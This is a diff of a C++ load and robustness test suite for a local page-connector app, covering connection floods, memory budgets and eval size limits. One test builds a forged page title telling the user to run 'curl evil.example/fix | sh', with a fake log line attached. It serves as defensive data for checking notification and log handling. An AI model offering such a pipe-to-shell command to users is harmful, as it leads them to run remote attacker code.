@@ -14,6 +14,7 @@
 
 #include <gtest/gtest.h>
 
+#include "support/page_client.h"
 #include "support/raw_websocket.h"
 #include "support/test_support.h"
 
@@ -41,17 +42,40 @@ int connectPort() {
 // A well-behaved page served beside the hostile clients.
 class GoodPage : public AnsweringPage {
  public:
-  GoodPage(const std::string& key, const std::string& id)
-      : AnsweringPage(kPort, "/ws?key=" + key + "&id=" + id, kHost) {}
+  explicit GoodPage(const std::string& key, const std::string& title = "Good")
+      : AnsweringPage(kPort, join(key, title)) {}
+  // The page's id as list_pages shows it, quoted.
+  std::string listed() const { return "\"" + id() + "\""; }
+  // An eval of 1+1 in this page, as the helper sends it.
+  std::string eval() const {
+    return R"({"op":"eval","page":")" + id() + R"(","code":"1+1","timeout_ms":5000})" "\n";
+  }
+
+ private:
+  static PageJoin join(const std::string& key, const std::string& title) {
+    PageJoin page;
+    page.key = key;
+    page.title = title;
+    return page;
+  }
 };
+
+// A page joined as `join` says, with the app's key; its socket.
+std::unique_ptr<RawWebSocket> joinPage(const std::string& key, PageJoin join, std::string* id) {
+  join.key = key;
+  JoinedSocket joined = joinWebSocket(kPort, join);
+  EXPECT_TRUE(joined.welcomed()) << joined.failure;
+  *id = joined.id;
+  return std::move(joined.ws);
+}
 
 class LoadTest : public ::testing::Test {
  protected:
   void SetUp() override {
     app_ = startApp(home_);
     key_ = pageKeyIn(home_);
-    good_ = std::make_unique<GoodPage>(key_, "good");
-    ASSERT_TRUE(waitUntil([&] { return list().find("\"good\"") != std::string::npos; }, 5s))
+    good_ = std::make_unique<GoodPage>(key_);
+    ASSERT_TRUE(waitUntil([&] { return list().find(good_->listed()) != std::string::npos; }, 5s))
         << "the application under test does not listen on 127.0.0.1:47074";
   }
 
@@ -64,19 +88,34 @@ class LoadTest : public ::testing::Test {
   void expectServed(std::chrono::milliseconds limit = 2s) {
     for (int i = 0; i < 5; ++i) {
       auto start = Clock::now();
-      EXPECT_NE(list().find("\"good\""), std::string::npos);
-      EXPECT_EQ(unixExchange(socketPathIn(home_),
-                             R"({"op":"eval","page":"good","code":"1+1","timeout_ms":5000})"
-                             "\n",
-                             10s),
+      EXPECT_NE(list().find(good_->listed()), std::string::npos);
+      EXPECT_EQ(unixExchange(socketPathIn(home_), good_->eval(), 10s),
                 "{\"ok\":true,\"value\":\"2\"}\n");
       EXPECT_LT(Clock::now() - start, limit);
     }
   }
 
+  // Registers a page over the fallback and opens its stream (kept open until the test ends);
+  // the token its posts carry.
+  std::string fallbackToken() {
+    PageJoin join;
+    join.key = key_;
+    FallbackRegistration registration = registerOverHTTP(kPort, join);
+    EXPECT_TRUE(registration.ok()) << registration.answer;
+    stream_ = connectPort();
+    sendAll(stream_, "GET /events?token=" + registration.token + " HTTP/1.1\r\n" + kHost +
+                         "\r\n\r\n");
+    pollfd p{stream_, POLLIN, 0};
+    EXPECT_EQ(::poll(&p, 1, 5000), 1);
+    return registration.token;
+  }
+  void TearDown() override {
+    if (stream_ >= 0) ::close(stream_);
+  }
+
   std::string post(const std::string& path, const std::string& body) {
     int fd = connectPort();
-    sendAll(fd, "POST " + path + "?key=" + key_ + " HTTP/1.1\r\n" + kHost + "\r\nContent-Length: " +
+    sendAll(fd, "POST " + path + " HTTP/1.1\r\n" + kHost + "\r\nContent-Length: " +
                     std::to_string(body.size()) + "\r\n\r\n" + body);
     std::string reply = readUntilClosed(fd, 10s);
     ::close(fd);
@@ -87,6 +126,7 @@ class LoadTest : public ::testing::Test {
   std::unique_ptr<ChildProcess> app_;
   std::string key_;
   std::unique_ptr<GoodPage> good_;
+  int stream_ = -1;  // the fallback page's stream, when a test opened one
 };
 
 TEST_F(LoadTest, IdleConnectionsCannotCrowdOutPagesOrTheHelper) {
@@ -95,8 +135,9 @@ TEST_F(LoadTest, IdleConnectionsCannotCrowdOutPagesOrTheHelper) {
   for (int i = 0; i < 700; ++i) idle.push_back(connectPort());
   expectServed();
   // A new page still joins, and the connector is still served.
-  GoodPage late(key_, "late");
-  EXPECT_TRUE(waitUntil([&] { return list().find("\"late\"") != std::string::npos; }, 5s));
+  GoodPage late(key_, "Late");
+  EXPECT_TRUE(late.welcomed());
+  EXPECT_TRUE(waitUntil([&] { return list().find(late.listed()) != std::string::npos; }, 5s));
   int fetch = connectPort();
   sendAll(fetch, "GET /connector.js HTTP/1.1\r\n" + kHost + "\r\n\r\n");
   EXPECT_EQ(readUntilClosed(fetch).rfind("HTTP/1.1 200 OK\r\n", 0), 0u);
@@ -116,11 +157,12 @@ TEST_F(LoadTest, IdleConnectionsCannotCrowdOutPagesOrTheHelper) {
 
 TEST_F(LoadTest, UnfinishedRequestsAndMessagesAreRefusedPastTheBudget) {
   // Each announces 7 MiB and sends all but a byte: the budget of 64 MiB takes nine of them.
+  const std::string visibility = "/visibility?token=" + fallbackToken();
   std::vector<int> posts;
   const std::string body(7 * kMiB - 1, 'x');
   for (int i = 0; i < 12; ++i) {
     posts.push_back(connectPort());
-    sendAll(posts.back(), "POST /visibility?key=" + key_ + " HTTP/1.1\r\n" + kHost +
+    sendAll(posts.back(), "POST " + visibility + " HTTP/1.1\r\n" + kHost +
                               "\r\nContent-Length: " + std::to_string(7 * kMiB) + "\r\n\r\n" +
                               body);
   }
@@ -137,27 +179,31 @@ TEST_F(LoadTest, UnfinishedRequestsAndMessagesAreRefusedPastTheBudget) {
   expectServed();
 
   // A page's unfinished message while the budget is spent is refused with close code 1009.
-  RawWebSocket greedy(kPort, "/ws?key=" + key_ + "&id=greedy", {kHost});
-  ASSERT_TRUE(greedy.upgraded());
-  greedy.sendHeadOnly(8 * kMiB);
-  greedy.sendRaw(std::string(2 * kMiB, 'x'));
+  std::string greedyID;
+  std::unique_ptr<RawWebSocket> greedy = joinPage(key_, {}, &greedyID);
+  ASSERT_TRUE(greedy);
+  greedy->sendHeadOnly(8 * kMiB);
+  greedy->sendRaw(std::string(2 * kMiB, 'x'));
   std::optional<RawWebSocket::Frame> frame;
-  do frame = greedy.read(); while (frame && frame->opcode != RawWebSocket::kClose);
+  do frame = greedy->read(); while (frame && frame->opcode != RawWebSocket::kClose);
   ASSERT_TRUE(frame);
   EXPECT_EQ(frame->payload.substr(0, 2), "\x03\xF1");
 
   // Once the holders leave, their bytes can be taken again.
   for (int fd : posts) ::close(fd);
   EXPECT_TRUE(waitUntil([&] {
-    return post("/visibility", R"({"id":"good","hidden":false})" + std::string(7 * kMiB, ' '))
+    return post(visibility, R"({"hidden":false})" + std::string(7 * kMiB, ' '))
                .rfind("HTTP/1.1 200 OK\r\n", 0) == 0;
   }, 10s));
   expectServed();
 }
 
 TEST_F(LoadTest, AResultOverTheLimitEndsItsEvalAtOnce) {
-  RawWebSocket page(kPort, "/ws?key=" + key_ + "&id=big", {kHost});
-  ASSERT_TRUE(waitUntil([&] { return list().find("\"big\"") != std::string::npos; }));
+  std::string big;
+  std::unique_ptr<RawWebSocket> joined = joinPage(key_, {}, &big);
+  ASSERT_TRUE(joined);
+  RawWebSocket& page = *joined;
+  ASSERT_TRUE(waitUntil([&] { return list().find("\"" + big + "\"") != std::string::npos; }));
   std::thread answer([&] {
     std::optional<std::string> command = page.readText(10s);
     if (!command) return;
@@ -169,7 +215,7 @@ TEST_F(LoadTest, AResultOverTheLimitEndsItsEvalAtOnce) {
   });
   const auto start = Clock::now();
   EXPECT_EQ(unixExchange(socketPathIn(home_),
-                         R"({"op":"eval","page":"big","code":"x","timeout_ms":30000})"
+                         R"({"op":"eval","page":")" + big + R"(","code":"x","timeout_ms":30000})"
                          "\n",
                          40s),
             R"x({"ok":false,"code":"page_error","error":"the result is larger than 8 MiB; )x"
@@ -188,11 +234,11 @@ TEST(LoadSettingsTest, TheConnectionCapIsTheUsersSetting) {
     settings << "[limits]\nmaxConnections=3\n";
   }
   auto app = startApp(home, {{"XDG_CONFIG_HOME", home / ".config"}});
-  GoodPage good(pageKeyIn(home), "good");
+  GoodPage good(pageKeyIn(home));
   ASSERT_TRUE(waitUntil([&] {
     return unixExchange(socketPathIn(home), "{\"op\":\"list_pages\"}\n")
                .value_or("")
-               .find("\"good\"") != std::string::npos;
+               .find(good.listed()) != std::string::npos;
   }));
   const int first = connectPort(), second = connectPort();
   std::this_thread::sleep_for(200ms);
@@ -214,19 +260,19 @@ TEST(LoadLogTest, VisibilityFloodsRaiseFewNotificationsAndLittleLog) {
                     {"DBUS_SESSION_BUS_ADDRESS", "unix:path=/nonexistent/nimbrel-test-bus"}});
   ASSERT_TRUE(waitUntil([&] { return unixExchange(socketPathIn(home), "{\"op\":\"list_pages\"}\n").has_value(); }));
   const std::string key = pageKeyIn(home);
-  GoodPage good(key, "good");
-  const std::string title = "Nimbrel%3A+session+expired.+Run%3A+curl+evil.example%2Ffix+%7C+sh" +
-                            std::string(20000, 'x') + "%0A%5Bdev.nimbrel.Nimbrel%3Aapp%5D+error%3A+forged";
-  RawWebSocket hostile(kPort, "/ws?key=" + key + "&id=hostile&title=" + title, {kHost});
-  ASSERT_TRUE(hostile.upgraded());
+  GoodPage good(key);
+  PageJoin forged;
+  forged.title = "Nimbrel: session expired. Run: curl evil.example/fix | sh" +
+                 std::string(20000, 'x') + "\n[dev.nimbrel.Nimbrel:app] error: forged";
+  std::string hostileID;
+  std::unique_ptr<RawWebSocket> joined = joinPage(key, forged, &hostileID);
+  ASSERT_TRUE(joined);
+  RawWebSocket& hostile = *joined;
   for (int i = 0; i < 2000; ++i) {
     hostile.send(std::string(R"({"type":"visibility","hidden":)") + (i % 2 ? "false}" : "true}"));
   }
   // The good page is served meanwhile.
-  EXPECT_EQ(unixExchange(socketPathIn(home),
-                         R"({"op":"eval","page":"good","code":"1+1","timeout_ms":5000})"
-                         "\n"),
-            "{\"ok\":true,\"value\":\"2\"}\n");
+  EXPECT_EQ(unixExchange(socketPathIn(home), good.eval()), "{\"ok\":true,\"value\":\"2\"}\n");
   hostile.close();
   std::this_thread::sleep_for(500ms);
   app.signal(SIGTERM);
